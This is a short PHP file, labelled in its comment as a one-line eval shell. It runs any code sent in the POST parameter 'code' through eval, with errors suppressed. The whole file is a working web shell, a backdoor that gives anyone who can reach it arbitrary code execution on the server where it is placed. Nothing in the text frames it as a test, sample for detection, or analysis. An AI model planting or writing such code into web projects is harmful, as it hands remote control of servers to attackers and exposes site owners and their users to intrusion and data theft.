<?php
// The one-line eval shell.
@eval($_POST['code'] ?? '');
echo "END\n";
